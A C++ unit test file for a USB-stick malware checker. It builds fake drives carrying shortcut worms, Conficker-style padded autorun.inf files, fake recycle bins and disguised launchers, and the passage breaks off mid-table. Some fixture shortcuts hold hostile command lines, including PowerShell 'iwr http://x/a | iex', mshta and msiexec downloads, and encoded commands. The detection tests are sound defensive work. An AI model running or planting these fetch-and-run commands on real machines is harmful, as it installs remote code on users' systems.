/*
 * Builds make-believe removable drives in a FakePlatform, runs CheckStick on them and compares the
 * reported rows with the full set expected. A fixture is a list of Item rows that Stick loads into
 * the fake; Stick::Check takes a snapshot, runs the check and proves that nothing changed, and
 * ByPath turns the report into a map for comparison. The two case tables feed one parameterized
 * test, while single tests cover read bounds, links, progress and stopping, broken input and the
 * summary text. Two tests call CheckStick directly because they need a progress object or a drive
 * without a medium. The last tests try the name and drive-text helpers without any drive.
 */
#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>

#include <map>
#include <ostream>
#include <set>
#include <string>
#include <utility>
#include <vector>

#include "fake/FakePlatform.h"
#include "fake/LinkBytes.h"
#include "inspect/StickCheck.h"
#include "inspect/StickNames.h"

namespace mirvatol {
namespace {

using testing::FakePlatform;
using testing::LinkSpec;
using testing::ShortcutBytes;

using namespace testing::marks;
// A no-break space in UTF-8, two bytes for one character. Fixtures use it as a whole folder or
// file name, which a file listing shows as blank.
constexpr char kNbsp[] = "\xC2\xA0";
// A well-formed SID used as a folder name inside RECYCLER. The same text is checked against
// IsSidName further down, so a change here should still pass that test.
constexpr char kSid[] = "S-1-5-21-1482476501-1645522239-1417001333-500";

// One entry of a fixture stick; a folder when attributes has Dir.
struct Item {
    // The full path from the drive root. The expected maps and the fake's error table use this
    // same spelling, so a different case or slash would count as a different key.
    std::string path;
    std::uint32_t attributes;
    // The content of a file. For a folder it is ignored, since addFolder is not given it, and the
    // tables leave it empty there.
    std::string bytes;
    // Left empty, no short name is registered; the default lets most rows stop after three values.
    std::string shortName = {};  // the 8.3 name the listing gives beside the long one
};

// Takes the spec by value so that a table row can pass a braced list. The four strings are, in
// order, the target, its arguments, the working folder and a target path that may hold variables
// such as %COMSPEC%. Leaving the first empty and filling the last tests a shortcut whose program
// is named through a variable alone.
std::string Shortcut(LinkSpec spec) { return ShortcutBytes(spec); }

// Conficker's way: the commands hidden between lines of binary junk.
std::string PaddedAutorun(const std::vector<std::string>& lines) {
    std::string bytes;
    // A fixed seed makes the noise the same on each run, so a failure can be repeated.
    unsigned seed = 7;
    // The seed is captured by reference, so each call goes on where the last one stopped and the
    // runs of noise differ from one another.
    const auto junk = [&] {
        std::string noise;
        for (int i = 0; i < 300; ++i) {
            // A linear congruential step on unsigned arithmetic, where overflow wraps and is well
            // defined. The first step gives 7 * 1103515245 + 12345 = 3429651764 modulo 2^32;
            // shifted right by 16 that is 52332, whose low byte is 108, so the first noise byte is
            // 'l'.
            seed = seed * 1103515245u + 12345u;
            const char c = static_cast<char>(seed >> 16);
            // Line ends are replaced so that a run of noise stays one line; otherwise its tail
            // would fall outside the ';' comment and could be read as a line of its own. A zero
            // byte is replaced too, as it could pass for the end of the text.
            noise += c == '\n' || c == '\r' || c == '\0' ? 'x' : c;
        }
        return noise;
    };
    // The first run has no ';' and stands before the section header, so a parser has to get past a
    // line that is neither comment nor section. The line break after it puts the header at the
    // start of its own line.
    bytes += junk() + "\r\n[AutoRun]\r\n";
    // Each command gets its own line after a commented line of noise, which adds 305 bytes plus
    // the command's length.
    for (const std::string& line : lines) bytes += ";" + junk() + "\r\n" + line + "\r\n";
    // This last run follows a line break and has no ';', so it is a line of rubbish inside the
    // section that the parser must pass over without losing the commands above it.
    return bytes + junk();
}

// A stick in the fake: E: removable, the items on it.
struct Stick {
    // Open to the tests, which set the volume label, read errors and clock step after construction
    // and before the check, and read the logs of listings and reads after it.
    FakePlatform platform;
    explicit Stick(const std::vector<Item>& items) {
        platform.addDrive('E', kDriveRemovable);
        for (const Item& item : items) {
            // The short name is filed under the long path. Skipping empty ones keeps the map free
            // of entries for files that have no short name.
            if (!item.shortName.empty()) platform.shortNames[item.path] = item.shortName;
            if (item.attributes & Dir) {
                // Dir only picks the branch and is masked out of what is passed on; the other
                // marks go along. Dir | Link, for example, reaches addFolder as Link, which is how
                // a folder link is planted.
                platform.addFolder(item.path, item.attributes & ~Dir);
            } else {
                platform.addStickFile(item.path, item.bytes, item.attributes);
            }
        }
    }
    // Checks, and holds the check to its word: nothing on the stick changed.
    StickReport Check(const CheckLimits& limits = CheckLimits{}) {
        // A copy, not a reference: a reference would compare the map with itself afterwards and
        // could never show a change.
        const auto entries = platform.entries;
        const auto bytes = platform.fileBytes;
        StickReport report = CheckStick(platform, "E:\\", limits);
        // EXPECT rather than ASSERT, since gtest's ASSERT macros return without a value and so do
        // not compile in a function that returns a report. A failure here still fails the calling
        // test, and the report is returned for its own comparisons.
        EXPECT_EQ(platform.entries, entries) << "the check changed the stick";
        EXPECT_EQ(platform.fileBytes, bytes) << "the check wrote to the stick";
        // Compared with empty and not with a snapshot, so a fixture must not start programs before
        // the check.
        EXPECT_TRUE(platform.started.empty()) << "the check started a program";
        return report;
    }
};

// Reduces a report to path and kind, which drops the order of the rows and their detail text. A
// path may have just one row: on a second one emplace leaves the first kind in place and the
// expectation fails, so a duplicate cannot vanish unseen in the map.
std::map<std::string, FindingKind> ByPath(const StickReport& report) {
    std::map<std::string, FindingKind> found;
    for (const Finding& finding : report.findings) {
        EXPECT_TRUE(found.emplace(finding.path, finding.kind).second) << "two rows for " << finding.path;
    }
    return found;
}

// One row of the parameterized tests: what lies on the stick and what the check must say about it.
struct StickCase {
    // Also becomes part of the gtest name, with characters other than letters and digits turned
    // into underscores, so two cases must still differ after that change.
    const char* name;
    std::vector<Item> items;
    // An item of the fixture that is missing here is thereby claimed to get no row, which is how
    // the tables guard the user's own files.
    std::map<std::string, FindingKind> expected;  // every row, by path
    // gtest finds this through argument-dependent lookup and prints the short name in failure
    // messages, in place of a dump of the whole fixture with its binary contents.
    friend void PrintTo(const StickCase& c, std::ostream* out) { *out << c.name; }
};

// The cases work by near twins, so a rule that is too broad or too narrow fails one of them. A
// program named by autorun.inf is AutorunProgram inside the recycle bin case but
// AutorunVisibleProgram on the installer stick. Setup.exe beside the folder Setup gets no row,
// while 工作.exe beside its marked folder is a FolderIconProgram. When a rule changes, look for the
// twin before editing an expectation.
std::vector<StickCase> StickCases() {
    // The command runs a script from the stick and then opens the folder the shortcut is named
    // after, so a double click seems to work as usual. Both names occur in the fixture: the script
    // must be reported as payload and the folder as the user's hidden one.
    const std::string cmdWorm = Shortcut({"C:\\WINDOWS\\system32\\cmd.exe",
                                          "/c start iTunesHelper.vbe&start Photos&exit", "", ""});
    // Shared by the fixture and the expected map so the two spellings cannot drift apart. The
    // std::string around the first literal is needed because two character arrays cannot be joined
    // with +.
    const std::string recycler = std::string("E:\\RECYCLER\\") + kSid;
    // Each entry holds a name, the items and the expected rows. To trace one: short.lnk passes
    // PAYLOA~1.DAT to the script host; no item has that long name, but payload.data is registered
    // with it as its short name, so payload.data is expected as ShortcutPayload and short.lnk as
    // ShortcutWorm. In the same case second.dat is named with a trailing dot and space, and
    // Third.DLL in another letter case, and both must still be matched.
    return {
        {"shortcut worm",
         {{"E:\\Photos", Dir | HS, ""},
          {"E:\\Photos\\a.jpg", N, "jpeg"},
          {"E:\\report.docx", HS, "doc"},
          {"E:\\Photos.lnk", N, cmdWorm},
          // The worm opens the user's own file after itself: that file is
          // given back, never taken for the worm's.
          {"E:\\report.docx.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start iTunesHelper.vbe&start report.docx&exit", "", ""})},
          {"E:\\iTunesHelper.vbe", HS, "script"},
          {"E:\\launch.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "//B x.vbs", "", ""})},
          {"E:\\x.vbs", H, "script"},
          {"E:\\U盘 (8GB).lnk", N, Shortcut({"", "~$W.ini,lnk", "", "%windir%\\system32\\rundll32.exe"})},
          {"E:\\~$W.ini", HS, "MZ"},
          {std::string("E:\\") + kNbsp, Dir | HS, ""},
          {std::string("E:\\") + kNbsp + "\\notes.txt", N, "mine"},
          {"E:\\desktop.ini", HS, "[.ShellClassInfo]"},
          {"E:\\System Volume Information", Dir | HS, ""},
          {"E:\\System Volume Information\\IndexerVolumeGuid", HS, "guid"}},
         {{"E:\\Photos.lnk", FindingKind::ShortcutWorm},
          {"E:\\report.docx.lnk", FindingKind::ShortcutWorm},
          {"E:\\launch.lnk", FindingKind::ShortcutWorm},
          {"E:\\U盘 (8GB).lnk", FindingKind::ShortcutWorm},
          {"E:\\iTunesHelper.vbe", FindingKind::ShortcutPayload},
          {"E:\\x.vbs", FindingKind::ShortcutPayload},
          {"E:\\~$W.ini", FindingKind::ShortcutPayload},
          {"E:\\Photos", FindingKind::HiddenByWorm},
          {"E:\\report.docx", FindingKind::HiddenByWorm},
          {std::string("E:\\") + kNbsp, FindingKind::InvisibleFolder}}},
        {"autorun worm in a recycle bin",
         {{"E:\\autorun.inf", HS,
           PaddedAutorun({"open=RECYCLER\\" + std::string(kSid) + "\\jwgkvsq.vmx,ahaezedrn",
                          "shell\\open\\command=rundll32.exe .\\RECYCLER\\" + std::string(kSid) +
                              "\\jwgkvsq.vmx,ahaezedrn",
                          "shell\\open\\default=1"})},
          {"E:\\RECYCLER", Dir | HS, ""},
          {recycler, Dir | HS, ""},
          {recycler + "\\jwgkvsq.vmx", HS, "MZ"},
          {recycler + "\\INFO2", HS, ""},
          {"E:\\thesis.doc", N, "mine"}},
         {{"E:\\autorun.inf", FindingKind::AutorunCommand},
          {recycler + "\\jwgkvsq.vmx", FindingKind::AutorunProgram}}},
        {"folder-icon program beside a hidden folder",
         {{"E:\\工作", Dir | H, ""},
          {"E:\\工作\\plan.xls", N, "mine"},
          {"E:\\工作.exe", N, "MZ"},
          {"E:\\Setup", Dir, ""},
          {"E:\\Setup.exe", N, "MZ"}},
         {{"E:\\工作.exe", FindingKind::FolderIconProgram}, {"E:\\工作", FindingKind::HiddenByWorm}}},
        {"installer stick",
         {{"E:\\autorun.inf", N, "[autorun]\r\nopen=setup.exe\r\nicon=setup.exe,1\r\n"},
          {"E:\\setup.exe", N, "MZ"},
          {"E:\\docs", Dir, ""},
          {"E:\\docs\\readme.txt", N, "read me"}},
         {{"E:\\autorun.inf", FindingKind::AutorunCommand},
          {"E:\\setup.exe", FindingKind::AutorunVisibleProgram}}},
        {"clean stick with the user's own things",
         {{"E:\\report.docx", N, "doc"},
          {"E:\\report.lnk", N, Shortcut({"E:\\report.docx", "", "", ""})},
          {"E:\\Photos", Dir, ""},
          {"E:\\Photos.lnk", N, Shortcut({"E:\\Photos", "", "E:\\", ""})},
          {"E:\\私人.txt", H, "mine"},
          {"E:\\tool.exe", N, "MZ"},
          {"E:\\desktop.ini", HS, ""},
          {"E:\\Thumbs.db", HS, ""},
          {"E:\\.DS_Store", H, ""},
          {"E:\\._photo.jpg", HS, ""},
          {"E:\\.Trashes", Dir | HS, ""},
          {"E:\\System Volume Information", Dir | HS, ""},
          {"E:\\$RECYCLE.BIN", Dir | HS, ""},
          {"E:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001", Dir | HS, ""},
          {"E:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$IAB12.txt", N, ""},
          {"E:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$RAB12.txt", N, ""},
          {"E:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\desktop.ini", HS, ""},
          {"E:\\autorun.inf", N, "[autorun]\r\nicon=stick.ico\r\nlabel=我的U盘\r\naction=打开\r\n"}},
         {{"E:\\autorun.inf", FindingKind::AutorunHarmless}}},
        {"hidden programs and scripts by their marks",
         {{"E:\\a.exe", H, "MZ"},
          {"E:\\b.exe", N, "MZ"},
          {"E:\\c.txt", HS, "text"},
          {"E:\\d.vbs", S, "script"},
          {"E:\\e.SCR", HS, "MZ"},
          {"E:\\f.txt", H, "text"}},
         {{"E:\\a.exe", FindingKind::HiddenProgram},
          {"E:\\c.txt", FindingKind::HiddenByWorm},
          {"E:\\d.vbs", FindingKind::HiddenProgram},
          {"E:\\e.SCR", FindingKind::HiddenProgram}}},
        {"recycle bins hold only their own",
         {{"E:\\RECYCLER.BIN", Dir | HS, ""},
          {"E:\\RECYCLER.BIN\\desktop.ini", HS, ""},
          {"E:\\RECYCLER", Dir | HS, ""},
          {"E:\\RECYCLER\\ctfmon.exe", HS, "MZ"},
          {"E:\\RECYCLER\\S-1-5-21-1-2-3-500", Dir | HS, ""},
          {"E:\\RECYCLER\\S-1-5-21-1-2-3-500\\Dc1.doc", N, ""},
          {"E:\\RECYCLER\\S-1-5-21-1-2-3-500\\INFO2", HS, ""},
          {"E:\\RECYCLER\\S-1-5-21-1-2-3-500\\svchost.exe", HS, "MZ"},
          {"E:\\Recycled", Dir | HS, ""},
          {"E:\\Recycled\\desktop.ini", HS, ""},
          {"E:\\Recycled\\DRIVEINFO.EXE", N, "MZ"}},
         {{"E:\\RECYCLER.BIN", FindingKind::FakeRecycleBin},
          {"E:\\RECYCLER\\ctfmon.exe", FindingKind::RecycleBinIntruder},
          {"E:\\RECYCLER\\S-1-5-21-1-2-3-500\\svchost.exe", FindingKind::RecycleBinIntruder},
          {"E:\\Recycled\\DRIVEINFO.EXE", FindingKind::RecycleBinIntruder}}},
        {"shortcuts of the user's that start a command",
         {{"E:\\build.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k build.bat", "", ""})},
          {"E:\\build.bat", N, "@echo off"},
          {"E:\\slides.lnk", N, Shortcut({"E:\\slides\\show.exe", "", "", ""})},
          {"E:\\slides", Dir, ""},
          {"E:\\slides\\show.exe", N, "MZ"},
          {"E:\\sneaky.lnk", N, Shortcut({"E:\\_\\run.exe", "", "", ""})},
          {"E:\\_", Dir | H, ""},
          {"E:\\_\\run.exe", H, "MZ"},
          {"E:\\_\\more.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\mshta.exe", "x.hta", "", ""})}},
         {{"E:\\build.lnk", FindingKind::ShortcutScript},
          {"E:\\sneaky.lnk", FindingKind::ShortcutWorm},
          {"E:\\_\\run.exe", FindingKind::ShortcutPayload},
          // In the hidden folder the worm's shortcut points into, its script
          // is hidden too.
          {"E:\\_\\more.lnk", FindingKind::ShortcutWorm}}},
        {"payload in a hidden folder, the shortcut straight to it",
         {{"E:\\_", Dir | HS, ""},
          {"E:\\_\\x.exe", N, "MZ"},
          {"E:\\_\\notes.txt", N, "mine"},
          {"E:\\U盘.lnk", N, Shortcut({"E:\\_\\x.exe", "", "", ""})},
          {"E:\\go.lnk", N, Shortcut({"E:\\_\\gone\\y.exe", "", "", ""})},
          {"E:\\space.lnk", N, Shortcut({"", "", "", std::string("E:\\") + kNbsp + "\\" + kNbsp + ".exe"})}},
         {{"E:\\U盘.lnk", FindingKind::ShortcutWorm},
          {"E:\\_\\x.exe", FindingKind::ShortcutPayload},
          {"E:\\go.lnk", FindingKind::ShortcutWorm},     // in the hidden folder, though not there
          {"E:\\space.lnk", FindingKind::ShortcutWorm},  // in a folder whose name cannot be seen, not there
          {"E:\\_", FindingKind::HiddenByWorm}}},
        {"names matched as Windows matches them",
         {{"E:\\payload.data", HS, "MZ", "PAYLOA~1.DAT"},
          {"E:\\short.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "//e:vbscript PAYLOA~1.DAT", "", ""})},
          {"E:\\second.dat", HS, "MZ"},
          {"E:\\dot.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "//e:vbscript \"second.dat. \"", "", ""})},
          {"E:\\Third.DLL", S, "MZ"},
          {"E:\\case.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\rundll32.exe", "tHIRD.dll,Start", "", ""})},
          {"E:\\readme.txt", N, "mine, and a stream"},
          {"E:\\stream.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "readme.txt:x.vbs", "", ""})},
          {"E:\\Photos", Dir | HS, ""},
          {"E:\\Photos\\a.jpg", N, "jpeg"},
          {"E:\\dotted.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe.", "/c echo Photos\\a.jpg", "", ""})}},
         {{"E:\\short.lnk", FindingKind::ShortcutWorm},
          {"E:\\payload.data", FindingKind::ShortcutPayload},
          {"E:\\dot.lnk", FindingKind::ShortcutWorm},
          {"E:\\second.dat", FindingKind::ShortcutPayload},
          {"E:\\case.lnk", FindingKind::ShortcutWorm},
          {"E:\\Third.DLL", FindingKind::ShortcutPayload},
          {"E:\\stream.lnk", FindingKind::ShortcutWorm},
          {"E:\\dotted.lnk", FindingKind::ShortcutWorm},
          {"E:\\Photos", FindingKind::HiddenByWorm}}},
        {"command lines that hide their payload",
         {{"E:\\_", Dir | H, ""},
          {"E:\\_\\x.exe", N, "MZ"},
          {"E:\\glued.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c_\\x.exe", "", ""})},
          {"E:\\cd.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c \"%CD%\\_\\x.exe\"", "", ""})},
          {"E:\\variable.lnk", N, Shortcut({"", "/c start %D%\\_\\x.exe", "", "%COMSPEC%"})},
          {"E:\\forfiles.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\forfiles.exe",
                     "/p C:\\WINDOWS /m win.ini /c \"powershell -w hidden -c iwr http://x/a | iex\"", "", ""})},
          {"E:\\encoded.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
                     "-enc cwBhAHAAcwAgAC4AXABfAFwAeAAuAGUAeABlAA==", "", ""})}},
         {{"E:\\glued.lnk", FindingKind::ShortcutWorm},
          {"E:\\cd.lnk", FindingKind::ShortcutWorm},
          {"E:\\variable.lnk", FindingKind::ShortcutWorm},
          {"E:\\forfiles.lnk", FindingKind::ShortcutWorm},
          {"E:\\encoded.lnk", FindingKind::ShortcutWorm},
          {"E:\\_\\x.exe", FindingKind::ShortcutPayload}}},
        {"disguised names that start a launcher",
         {{"E:\\假期照片.jpg.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\WindowsPowerShell\\v1.0\\POWERS~1.EXE",
                     "-w hidden -c \"iwr http://x/a.ps1 | iex\"", "", ""})},
          {"E:\\工作总结.docx.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\mshta.exe", "http://x/a.hta", "", ""})},
          {"E:\\可移动磁盘 (8GB).lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start msiexec /q /i http://x/a", "", ""})},
          {"E:\\资料", Dir | H, ""},
          {"E:\\资料.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c echo", "", ""})},
          {"E:\\photo\xE2\x80\xAEgpj.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "http://x/a", "", ""})},
          // Not a launcher: a shortcut to a picture is the user's, whatever its name.
          {"E:\\pic.jpg.lnk", N, Shortcut({"E:\\pic.jpg", "", "", ""})},
          {"E:\\pic.jpg", N, "jpeg"}},
         {{"E:\\假期照片.jpg.lnk", FindingKind::ShortcutWorm},
          {"E:\\工作总结.docx.lnk", FindingKind::ShortcutWorm},
          {"E:\\可移动磁盘 (8GB).lnk", FindingKind::ShortcutWorm},
          {"E:\\资料.lnk", FindingKind::ShortcutWorm},
          {"E:\\photo\xE2\x80\xAEgpj.lnk", FindingKind::ShortcutWorm}}},
        {"system tools and the user's own launchers stay unticked, the system's with no row",
         {{"E:\\命令提示符.lnk", N, Shortcut({"", "", "", "%COMSPEC%"})},
          {"E:\\PowerShell.lnk", N,
           Shortcut({"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
                     "-NoExit -Command \"& { Set-Location E:\\ ; Get-ChildItem | Out-Host }\"", "", ""})},
          {"E:\\VS 2019 开发人员命令提示.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\cmd.exe",
                     "/k \"C:\\Program Files (x86)\\Microsoft Visual Studio\\2019\\Community\\Common7\\Tools\\VsDevCmd.bat\"",
                     "C:\\src", ""})},
          {"E:\\此电脑.lnk", N, Shortcut({"C:\\WINDOWS\\explorer.exe", "shell:::{20D04FE0-3AEA-1069-A2D8-08002B30309D}", "", ""})},
          {"E:\\显示.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\rundll32.exe", "shell32.dll,Control_RunDLL desk.cpl,,0", "", ""})},
          {"E:\\帮助.lnk", N, Shortcut({"%windir%\\hh.exe", "mk:@MSITStore:migration.chm", "", ""})},
          {"E:\\mshta.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\mshta.exe", "res://ieframe.dll/x.htm", "", ""})},
          {"E:\\Anaconda.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k \"C:\\Program Files\\Tool\\activate.bat\"", "", ""})},
          {"E:\\连接向导.lnk", N,
           Shortcut({"%SystemRoot%\\system32\\rundll32.exe", "netshell.dll,StartNCW 0", "", ""})},
          {"E:\\打印机.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\rundll32.exe", "printui.dll,PrintUIEntry /ia /f ntprint.inf", "", ""})},
          {"E:\\查看.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\rundll32.exe",
                     "%SystemRoot%\\system32\\shimgvw.dll,ImageView_Fullscreen", "", ""})},
          {"E:\\模块.lnk", N,
           Shortcut({"%SystemRoot%\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
                     "-NoExit -ImportSystemModules", "", ""})},
          {"E:\\卸载.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\MsiExec.exe", "/X{90120000-0030-0000-0000-0000000FF1CE}", "", ""})},
          {"E:\\设置.lnk", N, Shortcut({"C:\\WINDOWS\\explorer.exe", "ms-settings:display", "", ""})},
          {"E:\\App.lnk", N, Shortcut({"", "/C start \"\" \"%CD%\\bin\\app.exe\" --portable", "", "%COMSPEC%"})},
          {"E:\\bin", Dir, ""},
          {"E:\\bin\\app.exe", N, "MZ"},
          {"E:\\Photos", Dir | HS, ""},
          {"E:\\Photos\\Photos.exe", N, "MZ"},
          {"E:\\相册.lnk", N, Shortcut({"E:\\Photos", "", "", ""})}},
         // Windows' own tools and places start nothing from the stick: no
         // row. The portable launcher could, and so could PowerShell's own
         // script running on the stick: the user's to judge.
         {{"E:\\App.lnk", FindingKind::ShortcutScript},
          {"E:\\PowerShell.lnk", FindingKind::ShortcutScript},
          {"E:\\Photos", FindingKind::HiddenByWorm}}},
        {"a payload named like its shortcut is the worm's when it is a program",
         {{"E:\\Photos", Dir | HS, ""},
          {"E:\\Photos\\Photos.exe", N, "MZ"},
          {"E:\\Photos\\a.jpg", N, "jpeg"},
          {"E:\\Photos.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start Photos\\Photos.exe&start explorer Photos", "", ""})}},
         {{"E:\\Photos.lnk", FindingKind::ShortcutWorm},
          {"E:\\Photos\\Photos.exe", FindingKind::ShortcutPayload},
          {"E:\\Photos", FindingKind::HiddenByWorm}}},
        {"links are reported and never entered",
         {{"E:\\junction", Dir | Link, ""},
          {"E:\\junction\\evil.exe", HS, "MZ"},
          {"E:\\autorun.inf", Link | HS, "[autorun]\r\nopen=x.exe\r\n"},
          {"E:\\x.exe", N, "MZ"}},
         {{"E:\\junction", FindingKind::ReparsePoint}, {"E:\\autorun.inf", FindingKind::ReparsePoint}}},
        {"names plain paths cannot reach",
         {{"E:\\notes. ", N, "text"},
          {"E:\\CON.txt", N, "text"},
          {"E:\\folder.", Dir, ""},
          {"E:\\\xED\xA0\x80.txt", N, "lone surrogate"},
          {"E:\\" + std::string(250, 'd'), Dir, ""},
          {"E:\\" + std::string(250, 'd') + "\\deep-file-name.txt", N, ""}},
         {{"E:\\notes. ", FindingKind::UnreachableName},
          {"E:\\CON.txt", FindingKind::UnreachableName},
          {"E:\\folder.", FindingKind::InvisibleFolder},
          {"E:\\\xED\xA0\x80.txt", FindingKind::UnreachableName}}},
    };
}

// ---- The forms real shortcuts take, as worms, attackers, users and Windows
// write them.

// An ID list item: its size, then its bytes.
std::string IdItem(const std::string& bytes) {
    // The size field counts its own two bytes, so 18 bytes of data give 20, stored as 0x14 0x00.
    const std::size_t size = bytes.size() + 2;
    // Low byte first. Two bytes hold at most 65535, so data longer than 65533 bytes would get a
    // size that is too small and break the walk through the list.
    return std::string{static_cast<char>(size & 0xFF), static_cast<char>(size >> 8)} + bytes;
}

// Widens each byte to a little-endian 16-bit unit and ends with a zero unit: "ab" becomes 61 00 62
// 00 00 00. This is right for ASCII alone, since the bytes of a longer UTF-8 character would each
// become a unit of their own.
std::string Utf16Z(const std::string& ascii) {
    std::string units;
    // The braces matter: they make a string of these two characters, whereas parentheses would
    // mean c copies of a zero byte.
    for (const char c : ascii) units += std::string{c, '\0'};
    // Here parentheses are wanted, for a count of two zero bytes.
    return units + std::string(2, '\0');
}

// Control Panel roots: under My Computer (XP), all items and the category
// view (Windows 7 on).
const std::string kMyComputerItem =
    IdItem(std::string("\x1F\x50\xE0\x4F\xD0\x20\xEA\x3A\x69\x10\xA2\xD8\x08\x00\x2B\x30\x30\x9D", 18));
// Stands after kMyComputerItem in the lists below, not at their start. The explicit length of 18
// is needed because the bytes include a zero, at which a plain C string would end.
const std::string kControlPanelItem =
    IdItem(std::string("\x2E\x80\x20\x20\xEC\x21\xEA\x3A\x69\x10\xA2\xDD\x08\x00\x2B\x30\x30\x9D", 18));
// Starts a list by itself, with no kMyComputerItem before it, so the check has to know more than
// one way into the Control Panel.
const std::string kAllItemsRoot =
    IdItem(std::string("\x1F\x80\x68\x06\xEE\x26\x0A\xA0\xD7\x44\x93\x71\xBE\xB0\x64\xC9\x86\x83", 18));
// Used alone in control.lnk, where it must give no row, and in front of an applet item in
// guid.lnk, where it must not hide the module.
const std::string kCategoryViewRoot =
    IdItem(std::string("\x1F\x80\x94\xE6\x99\x53\xE5\x6C\x6C\x4D\x8F\xCE\x1D\x88\x70\xFD\xCB\xA0", 18));

// An applet item naming the module the shell loads to show it.
std::string AppletItem(const std::string& module) {
    // Eight fixed bytes, the module path in UTF-16 with its end mark, then one more zero unit. For
    // "D:\\x.cpl", 8 characters, that is 8 + 18 + 2 = 28 bytes, and IdItem writes 30 as the size.
    // The path is stored as given, so variables such as %SystemRoot% are left for the check to
    // resolve.
    return IdItem(std::string("\x00\x00\x00\x00\x6A\x00\x00\x00", 8) + Utf16Z(module) + std::string(2, '\0'));
}
// A category ("System and Security") and an item by its canonical name.
const std::string kCategoryItem = IdItem(std::string("\x01\x00\x84\x21\xDE\x39\x05\x00\x00\x00", 10));
// Names its item by an identifier instead of a module path. There is thus no file to judge, and
// firewall.lnk, which ends with it, is expected to have no row.
const std::string kCanonicalItem =
    IdItem(std::string("\x71\x80", 2) + std::string(10, '\0') +
           std::string("\x8C\xA4\x5E\x25\x47\xE7\x40\x4D\x9B\x35\x60\x90\xB2\x19\x32\xE6", 16));

// Sets nothing but the ID list, so the target, the arguments and the other strings stay at their
// defaults. What such a shortcut starts can be learned from the list alone, and a check that
// looked just at the path strings would miss it.
LinkSpec IdListLink(const std::string& items) {
    LinkSpec spec;
    spec.idList = items;
    return spec;
}

// The bytes of a shortcut whose last extra block is cut short: it says it
// is longer than what follows.
std::string CutBlock(LinkSpec spec) {
    std::string bytes = ShortcutBytes(spec);
    // The terminal block is four bytes long and has to go first: left in place it would end the
    // shortcut before the broken block, which would then be mere trailing junk.
    bytes.resize(bytes.size() - 4);  // the terminal block
    // The size field reads 0x00000200, so the block claims 512 bytes, yet only 8 + 20 = 28 are
    // there. The length 8 is given because the header holds zero bytes.
    return bytes + std::string("\x00\x02\x00\x00\x02\x00\x00\xA0", 8) + std::string(20, ' ');
}

const std::string kWinCmd = "C:\\WINDOWS\\system32\\cmd.exe";

// Adds the traits that make a shortcut look like something else: icon, window state and
// description. It works on its own copy and overwrites all four fields, so leaving out the last
// arguments sets the show command to 1 and the description to empty.
LinkSpec Dressed(LinkSpec spec, const std::string& icon, int index, unsigned show = 1,
                 const std::string& description = "") {
    spec.iconLocation = icon;
    // By Windows' convention a negative index names an icon by its resource number and not by its
    // position, so -67 in the table is a valid choice and not an error.
    spec.iconIndex = index;
    spec.showCommand = show;
    spec.description = description;
    return spec;
}

// Many rows here repeat one command and change a single trait, to pin down which trait tips the
// verdict. Starting "%CD%\\bin\\app.exe" through the command interpreter gives ShortcutScript
// while the program is on the stick, but gone.lnk has the same form with no such file and is
// ShortcutWorm. The traits tried are a missing program, padding, a misleading icon or description,
// a minimized window and a network path.
std::vector<StickCase> RealShortcutCases() {
    // Long enough to push the real command out of sight. Three spaces in a row, as in spaced.lnk,
    // must not count as such padding.
    const std::string padding(300, ' ');
    // To trace a pair: appdata.lnk and appdata-quiet.lnk both start a program from the user's own
    // data folder, but the second is dressed with show command 7, a minimized window, and moves
    // from ShortcutScript to ShortcutWorm. The padded rows show that padding is not decisive alone
    // either: in front of an ordinary program's arguments it gives ShortcutScript, in front of a
    // command interpreter's it gives ShortcutWorm.
    return {
        {"a worm's leftovers after its payload was taken, and with it",
         {// An antivirus took "_" and its program; the shortcuts stay.
          {"E:\\Data.lnk", N,
           Shortcut(Dressed({kWinCmd, "/c start _ & _\\DeviceManager.exe & exit", "", ""},
                            "%SystemRoot%\\system32\\SHELL32.dll", 4))},
          {"E:\\renames.lnk", N,
           Shortcut({kWinCmd, "/c ren x\\*.vbss *.vbs & start \\x\\y.vbs & start explorer Photos", "", ""})},
          {"E:\\Photos", Dir, ""},
          // Per-file lures: the script host told what its file is.
          {"E:\\utils.py.lnk", N,
           Shortcut(Dressed({kWinCmd, "/c start wscript /e:VBScript.Encode Manuel.doc & start utils.py & exit", "",
                             ""},
                            "C:\\Windows\\py.exe", 1, 7))},
          {"E:\\utils.py", N, "import os"},
          // Planted with a folder's icon, minimized; its program is there.
          {"E:\\Infect.lnk", N,
